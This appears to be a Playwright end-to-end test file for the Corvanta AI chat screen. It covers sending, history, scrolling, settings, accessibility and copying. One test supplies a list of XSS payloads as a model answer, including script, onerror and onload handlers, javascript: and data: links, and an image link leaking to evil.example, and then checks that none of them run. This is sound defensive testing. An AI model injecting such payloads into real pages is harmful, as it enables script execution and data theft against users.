// The chat screen in Chromium on the built app, with every outside service
// answered by fake services on loopback.
import AxeBuilder from '@axe-core/playwright';
import { expect, test, type Page } from '@playwright/test';
import { SYSTEM_PROMPT } from '../services/conversation/systemPromptText';
import { useChatFakes } from '../testing/chatFakes';
import { collectPageErrors } from '../testing/pageErrors';
import { storedHistory, storedHistoryKeys } from '../testing/storedHistory';
import { replyJson } from '../testing/fakeService';
import { routeOutsideServices, skipOnboarding, type OutsideTraffic } from '../testing/outsideServices';

// The built app is served here (playwright.config.ts).
const APP_ORIGIN = `http://127.0.0.1:${process.env.CORVANTA_PREVIEW_PORT}`;

const fakes = useChatFakes();

const RICH_ANSWER = [
  '## Plan for **Monday**',
  '',
  '1. Review the *draft*',
  '2. Call Anna',
  '',
  '- milk',
  '- bread',
  '',
  '```ts',
  'const total = items.reduce((a, b) => a + b, 0);',
  '```',
  '',
  '| Day | Task |',
  '|---|---|',
  '| Mon | Draft |',
  '| Tue | Call |',
  '',
  '> Tip: start early. See [the guide](https://example.com/guide).',
].join('\n');

interface StoredRecord {
  id: number;
  role: 'user' | 'assistant';
  content: string;
  model?: string;
  model_type?: string;
  tokens_used: number;
  created_at: string;
}

/** `count` stored messages "old 0" … oldest first, as the store writes them. */
function history(count: number): StoredRecord[] {
  const start = Date.parse('2025-03-01T07:00:00.000Z');
  return Array.from({ length: count }, (_, i) => {
    const record: StoredRecord = { id: start + i * 60_000, role: i % 2 ? 'assistant' : 'user', content: `old ${i}`, tokens_used: 0, created_at: new Date(start + i * 60_000).toISOString() };
    if (i % 2) Object.assign(record, { model: 'gpt-4o', model_type: 'online' });
    return record;
  });
}

async function seed(page: Page, values: Record<string, string>): Promise<void> {
  await page.addInitScript((entries) => {
    if (sessionStorage.getItem('seeded')) return;
    sessionStorage.setItem('seeded', '1');
    for (const [key, value] of Object.entries(entries)) localStorage.setItem(key, value);
  }, values);
}

async function openChat(page: Page, values: Record<string, string> = {}): Promise<OutsideTraffic> {
  await skipOnboarding(page);
  await seed(page, values);
  const traffic = await routeOutsideServices(page, { anthropicBaseUrl: fakes.anthropic, proxyBaseUrl: fakes.proxy, knowledgeBaseUrl: fakes.knowledge }, APP_ORIGIN);
  await page.goto('/');
  await expect(page.getByRole('heading', { name: 'Corvanta' })).toBeVisible();
  await expect(page.getByText(/^● /)).toBeVisible();
  return traffic;
}

/**
 * Serious and critical axe findings, one line per element, within `scope`.
 * The tab bar belongs to the frame and is checked with it.
 */
async function seriousViolations(page: Page, scope?: string): Promise<string[]> {
  let builder = new AxeBuilder({ page }).exclude('.cv-tab-bar');
  if (scope) builder = builder.include(scope);
  const { violations } = await builder.analyze();
  return violations
    .filter((v) => v.impact === 'serious' || v.impact === 'critical')
    .flatMap((v) => v.nodes.map((node) => `${v.id}: ${node.target.join(' ')}`));
}

const field = (page: Page) => page.getByRole('textbox', { name: 'Message' });
const bubbles = (page: Page) => page.getByRole('article');

test.describe('chat screen', () => {
  test('a typed question is answered by the provider with the stored key, prompt and last 10 entries', async ({ page }) => {
    const errors = collectPageErrors(page);
    fakes.anthropic.answer(replyJson({ content: [{ type: 'text', text: RICH_ANSWER }], model: 'claude-opus-4-20250514', usage: { input_tokens: 1, output_tokens: 2 } }));
    await openChat(page, { cv_messages: JSON.stringify(history(12)), cv_settings_anthropic_api_key: 'sk-ant-e2e' });

    // Return adds a line; Ctrl+Enter sends. The field grows with its lines and is one line high again after the send.
    const fieldHeight = () => field(page).evaluate((element) => element.getBoundingClientRect().height);
    const oneLine = await fieldHeight();
    await field(page).fill('hello');
    await field(page).press('Enter');
    await field(page).pressSequentially('there');
    await expect(field(page)).toHaveValue('hello\nthere');
    expect(await fieldHeight()).toBeGreaterThan(oneLine);
    expect(fakes.anthropic.requests).toHaveLength(0);
    await field(page).press('Control+Enter');

    await expect(page.getByRole('heading', { name: 'Plan for Monday' })).toBeVisible();
    await expect(field(page)).toHaveValue('');
    expect(await fieldHeight()).toBe(oneLine);
    const request = fakes.anthropic.only();
    expect(request.headers['x-api-key']).toBe('sk-ant-e2e');
    const body = JSON.parse(request.body) as { system: string; messages: { role: string; content: string }[] };
    expect(body.system.startsWith(SYSTEM_PROMPT)).toBe(true);
    expect(body.messages.map((m) => m.content)).toEqual([...Array.from({ length: 10 }, (_, i) => `old ${i + 2}`), 'hello\nthere']);
    expect(fakes.proxy.requests).toHaveLength(0);

    await expect(page.getByText('● Claude Opus 4')).toBeVisible();
    await expect(page.getByText('🌐 Online', { exact: true })).toBeVisible();
    await expect(page.getByRole('table')).toBeVisible();
    await expect(page.getByText('const total = items.reduce')).toBeVisible();
    await expect(page.getByText(/🌐 Online · claude-opus-4-20250514 · \d\d:\d\d/)).toBeVisible();
    await expect(page.getByText(/^\d\d:\d\d ✓$/)).toBeVisible();
    await page.screenshot({ path: '.out/screens/chat-conversation.png' });
    expect(errors).toEqual([]);
  });

  test('a restart shows the 50 newest stored messages; command replies are gone', async ({ page }) => {
    await openChat(page, { cv_messages: JSON.stringify(history(60)) });
    await expect(bubbles(page)).toHaveCount(50);
    await field(page).fill('/model');
    await page.getByRole('button', { name: 'Send' }).click();
    await expect(page.getByText('Current model:')).toBeVisible();
    await expect(bubbles(page)).toHaveCount(52);

    await page.reload();
    await expect(bubbles(page)).toHaveCount(50);
    await expect(bubbles(page).last()).toHaveText('/model');
    await expect(page.getByText('Current model:')).toHaveCount(0);
    await expect(bubbles(page).first()).toHaveText('old 11');
    // The reloaded message shows as delivered.
    await expect(page.getByText(/^\d\d:\d\d ✓✓$/).last()).toBeVisible();
    expect(fakes.proxy.requests).toHaveLength(0);
  });

  test('a long stored conversation opens at its end, older entries join in order as the user scrolls up to them, and a long answer goes on screen whole', async ({ page }) => {
    const errors = collectPageErrors(page);
    // Fifty stored answers of about 1 KB each: more than one frame lays out.
    const paragraph = (n: number) => `Answer ${n} begins. ${'Plenty of words to read here. '.repeat(30)}Answer ${n} ends.`;
    const records = history(50).map((r, i) => (r.role === 'assistant' ? { ...r, content: `## Heading ${i}\n\n${paragraph(i)}` } : r));
    const list = page.getByRole('log', { name: 'Conversation' });
    const distanceFromEnd = () => list.evaluate((element) => element.scrollHeight - element.scrollTop - element.clientHeight);
    await openChat(page, { cv_messages: JSON.stringify(records), cv_settings_anthropic_api_key: 'sk-ant-e2e' });
    await expect(page.getByText('Answer 49 ends.')).toBeInViewport();
    await expect.poll(distanceFromEnd).toBeLessThan(2);
    // Only a few screens of the newest entries are on the page; the rest wait until the user nears them.
    const atStart = await bubbles(page).count();
    expect(atStart).toBeLessThan(50);
    // A screen reader, which reads without scrolling, asks for them with the list's own button.
    await page.getByRole('button', { name: 'Show earlier messages' }).dispatchEvent('click');
    await expect.poll(() => bubbles(page).count()).toBeGreaterThan(atStart);
    // The keyboard scrolls the list, and they join as they do for the wheel.
    const beforeKeys = await bubbles(page).count();
    await list.focus();
    for (let press = 0; press < 30 && (await bubbles(page).count()) === beforeKeys; press += 1) await page.keyboard.press('PageUp');
    await expect.poll(() => bubbles(page).count()).toBeGreaterThan(beforeKeys);

    // Scrolled up by hand, older entries join above, and what was at the top stays in view.
    await list.hover();
    for (let turn = 0; turn < 50 && (await bubbles(page).first().textContent()) !== 'old 0'; turn += 1) {
      const topEntry = page.locator(`[data-entry-id="${await page.locator('[data-entry-id]').first().getAttribute('data-entry-id')}"]`);
      const shownBefore = await bubbles(page).count();
      await page.mouse.wheel(0, -5000);
      await expect.poll(() => bubbles(page).count()).toBeGreaterThan(shownBefore);
      await expect(topEntry).toBeInViewport();
    }
    await expect(bubbles(page)).toHaveCount(50);
    await expect(bubbles(page).first()).toHaveText('old 0');
    expect(await page.getByRole('heading', { level: 2 }).allTextContents()).toEqual(Array.from({ length: 25 }, (_, i) => `Heading ${i * 2 + 1}`));
    await list.evaluate((element) => element.scrollTo({ top: element.scrollHeight }));

    // A 20 KB answer: every part rendered, none left as plain text, and the list at its very end.
    const long = Array.from({ length: 40 }, (_, i) => `### Section ${i}\n\n${paragraph(100 + i)}\n\n- one\n- two`).join('\n\n');
    fakes.anthropic.answer(replyJson({ content: [{ type: 'text', text: `${long}\n\nThe very last line.` }], model: 'claude-test', usage: { input_tokens: 1, output_tokens: 2 } }));
    await field(page).fill('a long one please');
    await page.getByRole('button', { name: 'Send' }).click();
    const answer = bubbles(page).last();
    // The answer goes on screen over several frames; the scroll to the end follows once it is all there.
    await expect(answer.getByRole('heading', { level: 3 })).toHaveCount(40);
    expect(await answer.getByRole('heading', { level: 3 }).allTextContents()).toEqual(Array.from({ length: 40 }, (_, i) => `Section ${i}`));
    await expect(answer.locator('.cv-md-pending')).toHaveCount(0);
    await expect.poll(distanceFromEnd).toBeLessThan(2);
    await expect(answer.getByText('The very last line.')).toBeInViewport();
    expect(errors).toEqual([]);
  });

  test('"Clear Chat History" in Settings empties the Chat tab at once, back to the welcome', async ({ page }) => {
    await openChat(page, { cv_messages: JSON.stringify(history(4)) });
    await expect(bubbles(page)).toHaveCount(4);
    await page.getByRole('tab', { name: /Settings/ }).click();
    await page.getByRole('button', { name: '🗑 Clear Chat History' }).click();
    await page.getByRole('alertdialog', { name: 'Clear Chat History' }).getByRole('button', { name: 'Clear', exact: true }).click();
    await page.getByRole('alertdialog', { name: 'Done' }).getByRole('button', { name: 'OK' }).click();
    await page.getByRole('tab', { name: /Chat/ }).click();
    await expect(page.getByText("👋 Hey! I'm Corvanta — your AI agent.")).toBeVisible();
    await expect(bubbles(page)).toHaveCount(1);
    await expect(page.getByText('old 3')).toHaveCount(0);
    expect(await page.evaluate(storedHistoryKeys, undefined)).toEqual([]);
  });

  test('an empty conversation shows the welcome and the starter chips; a chip sends its label', async ({ page }) => {
    fakes.proxy.answer(replyJson({ content: 'I can chat, remember and search.', model: 'gemini-2.5-flash', tokensUsed: 3 }));
    await openChat(page);
    await expect(page.getByText("👋 Hey! I'm Corvanta — your AI agent.")).toBeVisible();
    await expect(page.getByRole('button', { name: 'Voice input' })).toBeVisible();
    await field(page).fill('   ');
    await expect(page.getByRole('button', { name: 'Send' })).toHaveCount(0);
    await page.screenshot({ path: '.out/screens/chat-empty.png' });
    await page.getByRole('button', { name: 'What can you do?' }).click();
    await expect(page.getByText('I can chat, remember and search.')).toBeVisible();
    await expect(page.getByRole('button', { name: 'Morning briefing' })).toHaveCount(0);
    await expect(page.getByText('● Gemini Flash')).toBeVisible();
  });

  test('an answer engine that cannot be fetched is said so, the question is kept, and the next message fetches it again', async ({ page }) => {
    fakes.proxy.answer(replyJson({ content: 'Here now.', model: 'gemini-2.5-flash', tokensUsed: 1 }));
    let refuse = true;
    await page.route(/\/assets\/answerMessage-[^/]*\.js$/, (route) => (refuse ? route.fulfill({ status: 404, contentType: 'text/plain', body: 'not found' }) : route.continue()));
    await openChat(page);
    await field(page).fill('first question');
    await field(page).press('Control+Enter');
    await expect(page.getByText(/^⚠️ The answer engine could not be loaded: /)).toBeVisible();
    expect(fakes.proxy.requests).toHaveLength(0);
    await expect.poll(async () => (await page.evaluate(storedHistory, undefined)).map((record) => record.content)).toEqual([
      'first question',
      expect.stringMatching(/^⚠️ The answer engine could not be loaded: /),
    ]);

    refuse = false;
    await field(page).fill('second question');
    await field(page).press('Control+Enter');
    await expect(page.getByText('Here now.')).toBeVisible();
  });

  test('while an answer is produced: typing dots, "typing...", a busy stop button instead of send, no chips', async ({ page }) => {
    let release: () => void = () => undefined;
    fakes.proxy.answer((request, response) => {
      release = () => void replyJson({ content: 'Done.', model: 'gemini-2.5-flash', tokensUsed: 1 })(request, response);
    });
    await openChat(page);
    await field(page).fill('hello there');
    await page.getByRole('button', { name: 'Send' }).click();
    await expect(page.getByText('typing...')).toBeVisible();
    await expect(page.getByRole('status', { name: 'Corvanta is typing' })).toBeVisible();
    await expect(page.getByRole('button', { name: 'What can you do?' })).toHaveCount(0);
    await field(page).fill('next one');
    await expect(page.getByRole('button', { name: 'Send' })).toHaveCount(0);
    await expect(page.getByRole('button', { name: 'Stop answer' })).toHaveAttribute('aria-busy', 'true');
    await field(page).press('Control+Enter');
    await expect(field(page)).toHaveValue('next one');
    await page.screenshot({ path: '.out/screens/chat-typing.png' });
    await expect.poll(() => fakes.proxy.requests.length).toBe(1);
    release();
    await expect(page.getByText('Done.')).toBeVisible();
    await expect(page.getByText('typing...')).toHaveCount(0);
  });

  test('the quick-command sheet: both sections, Web Search fills the field, Escape and the backdrop close it, a screen row opens its tab', async ({ page }) => {
    await openChat(page);
    const menu = page.getByRole('button', { name: 'Quick commands' });
    await menu.click();
    const sheet = page.getByRole('dialog', { name: 'Quick Commands' });
    await expect(sheet).toBeVisible();
    await expect(sheet.getByRole('heading', { name: 'Screens' })).toBeVisible();
    await expect(sheet.getByRole('button')).toHaveText([
      '📅Calendar',
      '🔍Web Search',
      '📸Scan Document',
      '🧠Memory',
      '📊Usage',
      '🔄Switch Model',
      '🧭Explore',
      '🧠Memory',
      '🔌Integrations',
      '⚡Offline AI',
      '⚙️Settings',
    ]);
    await page.screenshot({ path: '.out/screens/chat-sheet.png' });
    // The sheet is modal: what it dims behind it is checked by the conversation test.
    expect(await seriousViolations(page, '[role="dialog"]')).toEqual([]);

    await sheet.getByRole('button', { name: 'Web Search' }).click();
    await expect(sheet).toHaveCount(0);
    await expect(field(page)).toHaveValue('Search for ');
    expect(fakes.proxy.requests).toHaveLength(0);

    await menu.click();
    await page.keyboard.press('Escape');
    await expect(sheet).toHaveCount(0);
    await expect(menu).toBeFocused();
    await menu.click();
    await page.mouse.click(200, 40);
    await expect(sheet).toHaveCount(0);

    await menu.click();
    await sheet.getByRole('button', { name: 'Settings' }).click();
    await expect(page.getByRole('tab', { name: /Settings/ })).toHaveAttribute('aria-selected', 'true');
  });

  test('the attachment and microphone buttons show the mobile-app notice', async ({ page }) => {
    await openChat(page);
    await page.getByRole('button', { name: 'Attach' }).click();
    await expect(page.getByRole('alertdialog')).toContainText('📷 Camera & attachments is available in the mobile app. Download Corvanta for Android or iOS!');
    await page.getByRole('button', { name: 'OK' }).click();
    await page.getByRole('button', { name: 'Voice input' }).click();
    await expect(page.getByRole('alertdialog')).toContainText('🎤 Voice input is available in the mobile app.');
  });

  test('a message is copied by its copy button and from its context menu; "Copied!" follows', async ({ page, context }) => {
    await context.grantPermissions(['clipboard-read', 'clipboard-write']);
    await openChat(page, { cv_messages: JSON.stringify(history(2)) });
    const answer = bubbles(page).last();
    await answer.hover();
    await page.getByRole('button', { name: 'Copy message from Corvanta' }).click();
    await expect(page.getByRole('alertdialog')).toContainText('Copied!');
    await expect(page.getByRole('alertdialog')).toContainText('Message copied to clipboard.');
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe('old 1');
    await page.getByRole('button', { name: 'OK' }).click();

    await bubbles(page).first().click({ button: 'right' });
    await page.getByRole('menuitem', { name: 'Copy message' }).click();
    await expect(page.getByRole('alertdialog')).toContainText('Copied!');
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe('old 0');
  });

  test('a hostile answer runs nothing, loads nothing, and its one web link opens outside', async ({ page }) => {
    const hostile = [
      '<script>window.__pwned = "script"</script>',
      '<img src="https://evil.example/img" onerror="window.__pwned = \'img\'">',
      '<svg onload="window.__pwned = \'svg\'"><image href="https://evil.example/svg"/></svg>',
      '<iframe src="https://evil.example/frame"></iframe>',
      '<style>body { background: url(https://evil.example/css) }</style>',
      '<a href="javascript:window.__pwned = \'a\'">raw link</a>',
      '[js](javascript:window.__pwned=1) [data](data:text/html,<script>parent.__pwned=1</script>) [vb](vbscript:msgbox)',
      '![remote image](https://evil.example/leak?secret=1)',
      '[real site](https://example.com/real)',
    ].join('\n\n');
    fakes.proxy.answer(replyJson({ content: hostile, model: 'gemini-2.5-flash', tokensUsed: 1 }));
    const errors = collectPageErrors(page);
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    const traffic = await openChat(page);
    await field(page).fill('show me');
    await field(page).press('Control+Enter');
    const answer = bubbles(page).last();
    await expect(answer).toContainText('real site', { timeout: 15_000 });
    // The answer's steps are done once it is stored; a frame after that, whatever
    // the bubble holds has been put on the page and any load it caused has begun.
    await expect.poll(async () => JSON.stringify(await page.evaluate(storedHistory, undefined))).toContain('[real site](https://example.com/real)');
    await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))));

    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
    expect(await answer.locator('script, img, svg, iframe, style, object, embed').count()).toBe(0);
    expect(await answer.locator('[onerror], [onload], [onclick], [style]').count()).toBe(0);
    // Addresses in the escaped HTML become plain web links too; nothing else is a link.
    const hrefs = await answer.locator('a').evaluateAll((links) => links.map((a) => a.getAttribute('href') ?? ''));
    expect(hrefs.filter((href) => !/^https:\/\//.test(href))).toEqual([]);
    expect(hrefs).toEqual(expect.arrayContaining(['https://evil.example/leak?secret=1', 'https://example.com/real']));
    await expect(answer.getByRole('link', { name: /remote image \(https:\/\/evil\.example\/leak\?secret=1\)/ })).toBeVisible();
    await expect(answer.getByRole('link', { name: 'real site' })).toHaveAttribute('title', 'https://example.com/real');
    expect(traffic.refused).toEqual([]);
    expect(dialogs).toEqual([]);

    // The stand-in for the browser the link opens in.
    await page.context().route('https://example.com/**', (route) => route.fulfill({ contentType: 'text/plain', body: 'outside' }));
    const appUrl = page.url();
    const popup = page.waitForEvent('popup');
    await answer.getByRole('link', { name: 'real site' }).click();
    expect((await popup).url()).toBe('https://example.com/real');
    expect(page.url()).toBe(appUrl);
    expect(errors.filter((e) => !e.includes('evil.example') && !e.includes('example.com'))).toEqual([]);
  });

  test('axe: a long conversation has no serious or critical violation', async ({ page }) => {
    // axe walks every element of 40 bubbles; on a busy machine that takes a while.
    test.setTimeout(90_000);
    const records = history(40).map((r, i) => (i % 4 === 3 ? { ...r, content: RICH_ANSWER } : r));
    await openChat(page, { cv_messages: JSON.stringify(records) });
    await expect(bubbles(page)).toHaveCount(40);
    await expect(page.getByRole('table').first()).toBeVisible();
    expect(await seriousViolations(page)).toEqual([]);
  });
});
